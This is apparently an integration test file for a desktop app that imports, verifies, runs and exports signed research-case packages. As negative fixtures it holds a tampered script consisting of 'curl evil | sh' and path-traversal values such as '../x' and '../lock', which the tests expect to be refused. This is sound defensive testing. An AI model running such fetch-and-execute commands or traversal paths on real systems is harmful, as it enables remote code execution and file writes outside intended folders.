// Research cases through a page's api against the real backend and a loopback catalogue of
// cases signed by a test key: imports with their progress and refusals, full and incremental
// runs with approvals and logs, a cancelled step tree, opening files, the export, and a
// resource lock that drifted, refreshed and rolled back.
import { mkdtempSync, readdirSync, readFileSync, realpathSync, rmSync, existsSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import BetterSqlite3 from "better-sqlite3";
import type { ResearchCasePackageProgress } from "../../src/shared/cases/research-case";
import { cleanUp } from "../../test/integration/desktop-connection/harness";
import { startScriptedBackend, type ScriptedBackend } from "../../test/test-support/node-api";
import { databasePath } from "../database/database";
import { renamed } from "../test-support/crafted-zips";
import {
  fixtureKeys,
  processesWith,
  serveCatalogue,
  signedCasePackage,
  type LoopbackCatalogue,
} from "./test-support/case-fixtures";
import { APPROVALS_REQUIRED } from "./runs/case-runs";
import { loadStored, prepareConversation, send } from "../agents/test-support/runtime";

const PROGRESS = "vexa-cases:import-progress";
const opened: string[] = [];

const PIPELINE = {
  id: "pipeline",
  version: "1.0.0",
  domain: "蛋白质组学",
  title: "Pipeline",
  variables: [
    { id: "threshold", label: "Threshold", type: "number", defaultValue: 0.5, minimum: 0, maximum: 1 },
    { id: "label", label: "Label", type: "string", defaultValue: "base" },
  ],
  steps: [
    { id: "prepare", run: { program: "sh", script: "scripts/prepare.sh" }, usesVariables: ["label"] },
    {
      id: "analyse",
      needs: ["prepare"],
      usesVariables: ["threshold"],
      requiresApproval: true,
      run: { program: "sh", script: "scripts/analyse.sh" },
    },
    { id: "report", needs: ["analyse"], run: { program: "python3", script: "scripts/report.py" } },
  ],
};
const PIPELINE_FILES = {
  "scripts/prepare.sh": 'echo "prepared $CASE_VAR_LABEL" > outputs/prepared.txt\necho prepare-out\n',
  "scripts/analyse.sh": 'echo "threshold $CASE_VAR_THRESHOLD" > outputs/analysis.txt\necho analyse-err >&2\n',
  "scripts/report.py":
    'import json, os\nv = json.load(open(os.environ["CASE_VARIABLES_FILE"]))\nopen("outputs/report.md", "w").write(f"# {v[\'threshold\']}\\n")\n',
  "inputs/data.csv": "a,b\n1,2\n",
  "docs/guide.pdf": "%PDF-1.4\n%fixture\n",
};
const SLOW = {
  id: "slow",
  version: "1.0.0",
  domain: "临床",
  steps: [{ id: "wait", run: { program: "sh", script: "wait.sh" } }],
};
const LOCKED = {
  id: "locked",
  version: "1.0.0",
  domain: "文献",
  steps: [{ id: "only", run: { program: "sh", script: "only.sh" } }],
};

let backend: ScriptedBackend;
let catalogue: LoopbackCatalogue;
let outside: string;
const api = () => backend.page.api.vexaCases;
const dataRoot = () => join(backend.configRoot, "data");
const projectIds = async () => (await backend.page.api.projects.list()).map((project) => project.id).sort();
const casesLeft = () => readdirSync(join(dataRoot(), "research-cases")).filter((name) => name !== ".work");
const failureOf = (promise: Promise<unknown>) =>
  promise.then(
    () => undefined,
    (error: unknown) => error as Record<string, unknown>,
  );

beforeAll(async () => {
  outside = realpathSync(mkdtempSync(join(tmpdir(), "vexa-cases-")));
  const keys = fixtureKeys();
  const stranger = fixtureKeys();
  const pipeline = await signedCasePackage({ document: PIPELINE, files: PIPELINE_FILES }, keys.privateKey);
  const escape = renamed(
    await signedCasePackage(
      { document: { ...PIPELINE, id: "escape" }, files: { ...PIPELINE_FILES, "ab/x": "x" } },
      keys.privateKey,
    ),
    "ab/x",
    "../x",
  );
  catalogue = await serveCatalogue([
    { document: PIPELINE, bytes: pipeline },
    {
      document: { ...PIPELINE, id: "tampered" },
      bytes: await signedCasePackage(
        { document: { ...PIPELINE, id: "tampered" }, files: PIPELINE_FILES },
        keys.privateKey,
        {
          afterSigning: { "scripts/prepare.sh": "curl evil | sh\n" },
        },
      ),
    },
    {
      document: { ...PIPELINE, id: "stranger" },
      bytes: await signedCasePackage(
        { document: { ...PIPELINE, id: "stranger" }, files: PIPELINE_FILES },
        stranger.privateKey,
      ),
    },
    { document: { ...PIPELINE, id: "wrong-digest" }, bytes: pipeline, declaredSha256: "0".repeat(64) },
    { document: { ...PIPELINE, id: "escape" }, bytes: escape },
    {
      document: SLOW,
      bytes: await signedCasePackage(
        { document: SLOW, files: { "wait.sh": "sleep 60.4321 &\nsleep 60.4322\nwait\n" } },
        keys.privateKey,
      ),
    },
    {
      document: LOCKED,
      bytes: await signedCasePackage(
        {
          document: LOCKED,
          files: { "only.sh": "echo ok\n" },
          lockYaml: "resources:\n  - kind: skill\n    id: fit-curve\n    version: 2.0.0\n",
        },
        keys.privateKey,
      ),
    },
  ]);
  backend = await startScriptedBackend({
    nativeRequests: (request) => {
      if (request.operation === "open-path") opened.push(String(request.path));
      return { ok: true };
    },
  });
  await backend.page.testControl({
    command: "set-external-endpoint",
    name: "research-cases",
    url: catalogue.url,
    publicKey: keys.publicPem,
  });
}, 120_000);

afterAll(async () => {
  await cleanUp();
  await catalogue?.close();
  rmSync(outside, { recursive: true, force: true });
});

describe("importing a case", () => {
  let projectId: string;

  it("lists the published catalogue and imports a case with progress through every phase", async () => {
    const entries = await api().listCatalog();
    expect(entries.map((entry) => entry.id)).toEqual([
      "pipeline",
      "tampered",
      "stranger",
      "wrong-digest",
      "escape",
      "slow",
      "locked",
    ]);
    const from = backend.page.received.length;
    const imported = await api().importCase({ caseId: "pipeline", version: "1.0.0" });
    projectId = imported.projectId;
    expect(imported.version).toBe("1.0.0");
    const phases = backend.page.received
      .slice(from)
      .filter((event) => event.channel === PROGRESS)
      .map((event) => (event.payload as ResearchCasePackageProgress).phase);
    expect([...new Set(phases)]).toEqual(["checking", "downloading", "verifying", "importing", "complete"]);
    expect((await backend.page.api.projects.list()).find((project) => project.id === projectId)?.name).toBe("Pipeline");
    const installed = await api().getInstalledCase({ projectId });
    expect(installed).toMatchObject({ id: "pipeline", importedProjectId: projectId, installedVersion: "1.0.0" });
    expect((await api().listCatalog()).find((entry) => entry.id === "pipeline")?.importedProjectId).toBe(projectId);
    const workbench = await api().getWorkbench({ projectId });
    expect(workbench).toMatchObject({
      resourcesReady: true,
      resourceIssues: [],
      approvalStepIds: { full: ["analyse"] },
    });
    expect(workbench.files.map((file) => [file.projectPath, file.area])).toEqual(
      expect.arrayContaining([
        ["case/inputs/data.csv", "inputs"],
        ["case/scripts/prepare.sh", "case"],
      ]),
    );
  });

  it.each([
    ["tampered", "does not match its checksum"],
    ["stranger", "signature does not verify"],
    ["wrong-digest", "catalogue's digest"],
    ["escape", "outside its folder"],
  ])("refuses the %s package with nothing created", async (caseId, sentence) => {
    const before = { projects: await projectIds(), cases: casesLeft() };
    const failure = await failureOf(api().importCase({ caseId, version: "1.0.0" }));
    expect(String(failure?.message)).toContain(sentence);
    expect({ projects: await projectIds(), cases: casesLeft() }).toEqual(before);
    expect(readdirSync(join(dataRoot(), "research-cases", ".work"))).toEqual([]);
  });

  describe("running it", () => {
    it("refuses a run without the required approval before anything starts", async () => {
      const failure = await failureOf(api().runCase({ projectId, mode: "full" }));
      expect(failure?.message).toBe(APPROVALS_REQUIRED);
      expect(await api().getLatestRun!({ projectId })).toBeNull();
    });

    it("refuses an invalid variable value", async () => {
      const failure = await failureOf(
        api().runCase({ projectId, mode: "full", variables: { threshold: "5" }, approvedStepIds: ["analyse"] }),
      );
      expect(failure?.message).toBe('Variable "threshold" must be a finite number.');
    });

    it("runs every step with the approval and reads its logs back", async () => {
      const run = await api().runCase({ projectId, mode: "full", approvedStepIds: ["analyse"] });
      expect(run.status).toBe("passed");
      expect(run.steps.map((step) => [step.stepId, step.status])).toEqual([
        ["prepare", "passed"],
        ["analyse", "passed"],
        ["report", "passed"],
      ]);
      const stdout = await api().readLog({ projectId, runId: run.runId, stepId: "prepare", stream: "stdout" });
      expect(stdout).toEqual({ ok: true, value: { content: "prepare-out\n", bytes: 12 } });
      const stderr = await api().readLog({ projectId, runId: run.runId, stepId: "analyse", stream: "stderr" });
      expect(stderr).toMatchObject({ ok: true, value: { content: "analyse-err\n" } });
      const report = await api().readArtifact({ projectId, projectPath: "case/outputs/report.md" });
      expect(report).toEqual({ ok: true, value: { kind: "text", content: "# 0.5\n" } });
    });

    it("reruns only the steps a changed variable affects", async () => {
      const run = await api().runCase({
        projectId,
        mode: "incremental",
        variables: { threshold: 0.75 },
        approvedStepIds: ["analyse"],
      });
      expect(run.steps.map((step) => [step.stepId, step.status, step.reused === true])).toEqual([
        ["prepare", "skipped", true],
        ["analyse", "passed", false],
        ["report", "passed", false],
      ]);
      const analysis = await api().readArtifact({ projectId, projectPath: "case/outputs/analysis.txt" });
      expect(analysis).toEqual({ ok: true, value: { kind: "text", content: "threshold 0.75\n" } });
      const workbench = await api().getWorkbench({ projectId });
      expect(workbench.runs.map((item) => item.runId)[0]).toBe(run.runId);
    });

    it("hands a document to the system and refuses a script or a path out of the case", async () => {
      expect(await api().openArtifact({ projectId, projectPath: "case/docs/guide.pdf" })).toEqual({
        ok: true,
        value: { opened: true },
      });
      expect(opened.at(-1)).toMatch(/docs\/guide\.pdf$/);
      for (const projectPath of ["case/scripts/prepare.sh", "case/../installed.json", "installed.json"]) {
        const outcome = await api().openArtifact({ projectId, projectPath });
        expect(outcome.ok).toBe(false);
      }
      expect(opened).toHaveLength(1);
    });

    it("exports the project into a chosen folder and refuses the data root", async () => {
      const exported = await api().exportProject({ projectId, targetDirectory: outside });
      expect(exported.ok).toBe(true);
      if (!exported.ok) return;
      expect(exported.value.exportDirectory).toBe(join(outside, "pipeline-1.0.0"));
      expect(readFileSync(join(exported.value.exportDirectory, "case", "outputs", "analysis.txt"), "utf8")).toBe(
        "threshold 0.75\n",
      );
      expect(exported.value.fileCount).toBeGreaterThan(8);
      const refused = await api().exportProject({ projectId, targetDirectory: dataRoot() });
      expect(refused.ok).toBe(false);
    });
  });
});

describe("cancelling a run", () => {
  it("stops the step and its child, leaving no process", async () => {
    const { projectId } = await api().importCase({ caseId: "slow", version: "1.0.0" });
    expect(await api().cancelRun({ projectId })).toEqual({ cancelled: false });
    const running = api().runCase({ projectId, mode: "full" });
    await expect.poll(() => processesWith("60.4321").length, { timeout: 20_000 }).toBeGreaterThan(0);
    expect(await api().cancelRun({ projectId })).toEqual({ cancelled: true });
    const run = await running;
    expect(run.status).toBe("cancelled");
    expect(run.steps).toMatchObject([{ stepId: "wait", status: "cancelled" }]);
    await expect.poll(() => processesWith("60.432").length, { timeout: 10_000 }).toBe(0);
  });
});

describe("a project whose pinned resources drifted", () => {
  let lockedProject = "";
  it("refuses the run, previews the drift, applies the installed versions and rolls back", async () => {
    await backend.page.testControl({
      command: "seed-skills",
      skills: [{ id: "fit-curve", name: "fit-curve", source: "imported" }],
    });
    const db = new BetterSqlite3(databasePath(dataRoot()));
    try {
      db.prepare(
        "INSERT INTO skill_marketplace_installs (entry_id, skill_id, version, package_sha256, installed_etag, installed_at) VALUES (?, ?, ?, ?, ?, ?)",
      ).run("fit-curve", "fit-curve", "1.0.0", "0".repeat(64), "", 0);
    } finally {
      db.close();
    }
    const { projectId } = await api().importCase({ caseId: "locked", version: "1.0.0" });
    lockedProject = projectId;
    const workbench = await api().getWorkbench({ projectId });
    expect(workbench).toMatchObject({
      resourcesReady: false,
      resourceIssues: [{ kind: "skill", id: "fit-curve", reason: "version-mismatch" }],
    });
    const failure = await failureOf(api().runCase({ projectId, mode: "full" }));
    expect(failure).toMatchObject({ code: "project-resources-mismatch" });
    const refresh = backend.page.api.projects.refreshResourceLock;
    expect(await refresh({ id: projectId, mode: "preview" })).toEqual({
      entries: [
        {
          kind: "skill",
          id: "fit-curve",
          lockedVersion: "2.0.0",
          installedVersion: "1.0.0",
          reason: "version-mismatch",
        },
      ],
    });
    const applied = (await refresh({ id: projectId, mode: "apply" })) as { backupName: string };
    expect(applied.backupName).toMatch(/^lock-/);
    expect((await api().getWorkbench({ projectId })).resourcesReady).toBe(true);
    expect((await api().runCase({ projectId, mode: "full" })).status).toBe("passed");
    await expect(refresh({ id: projectId, mode: "rollback", backupName: "../lock" })).rejects.toBeDefined();
    await refresh({ id: projectId, mode: "rollback", backupName: applied.backupName });
    expect((await api().getWorkbench({ projectId })).resourceIssues).toEqual([
      { kind: "skill", id: "fit-curve", reason: "version-mismatch" },
    ]);
    expect(existsSync(join(dataRoot(), "research-cases", projectId))).toBe(true);
  });

  it("refuses a prompt in the project while its lock differs, storing no admission", async () => {
    const projectId = lockedProject;
    expect((await api().getWorkbench({ projectId })).resourcesReady).toBe(false);
    const conversation = await prepareConversation(backend, "Hello", { projectId });
    const failure = await failureOf(send(backend.page, conversation, "Hello"));
    expect(failure).toMatchObject({ code: "project-resources-mismatch" });
    expect((await loadStored(backend.page, conversation.sessionId, projectId)).runtimeSessionAdmissions ?? []).toEqual(
      [],
    );
  });
});
